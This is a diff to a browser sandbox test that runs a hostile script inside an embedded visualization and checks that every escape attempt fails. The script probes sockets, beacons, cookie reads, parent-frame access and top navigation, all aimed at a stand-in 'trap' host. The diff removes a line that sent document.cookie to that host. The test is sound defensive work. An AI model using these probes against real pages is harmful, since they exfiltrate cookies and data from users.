@@ -120,23 +120,22 @@ async function attack(trap: string) {
     outcome("socket", () => opened(`ws://${trap}/`)),
     outcome("picture", () => loaded(Object.assign(new Image(), { src: `http://${trap}/a.png` }))),
     outcome("script", () => loaded(Object.assign(document.createElement("script"), { src: `http://${trap}/a.js` }))),
-    outcome("our page", () =>
-      loaded(Object.assign(document.createElement("iframe"), { src: "http://app.localhost/" })),
-    ),
     outcome("bridge", () => (parent as Window & { desktopAPI?: object }).desktopAPI),
     outcome("parent", () => parent.document),
     outcome("neighbour", () => parent.frames[0]!.document),
     outcome("storage", () => localStorage.length),
     outcome("database", () => indexedDB.open("a")),
+    // It says yes whatever becomes of it.
+    outcome("beacon", () => !navigator.sendBeacon(`http://${trap}/`, "a") || Promise.reject(new Error())),
     outcome("cookies", () => document.cookie),
     outcome("eval", () => new Function("return 1")()),
     outcome("window", () => window.open(`http://${trap}/`)?.closed ?? Promise.reject(new Error())),
     outcome("top", () => void (top!.location.href = `http://${trap}/`)),
   ]);
   document.querySelector("#widget")!.textContent = JSON.stringify(Object.fromEntries(outcomes));
-  navigator.sendBeacon(`http://${trap}/`, "a");
   document.body.append(Object.assign(document.createElement("a"), { href: `http://${trap}/`, textContent: "外面" }));
-  location.href = `http://${trap}/?${document.cookie}`;
+  document.body.append(Object.assign(document.createElement("iframe"), { src: "http://app.localhost/" }));
+  location.href = `http://${trap}/`;
 }
 
 test("a hostile visualization reaches nothing, and only four frames run at once", async ({ startAgent }) => {
@@ -160,7 +159,7 @@ test("a hostile visualization reaches nothing, and only four frames run at once"
   expect(Object.entries(outcomes).filter(([, outcome]) => outcome.startsWith("got"))).toEqual([]);
   await hostile.getByText("外面").click({ noWaitAfter: true });
   await hostile.getByText("外面").waitFor();
-  expect(page.url()).toBe("http://app.localhost/");
+  expect(page.frames().filter((frame) => frame.url() === "http://app.localhost/")).toEqual([page.mainFrame()]);
   expect(visits).toBe(0);
 
   provider.play(
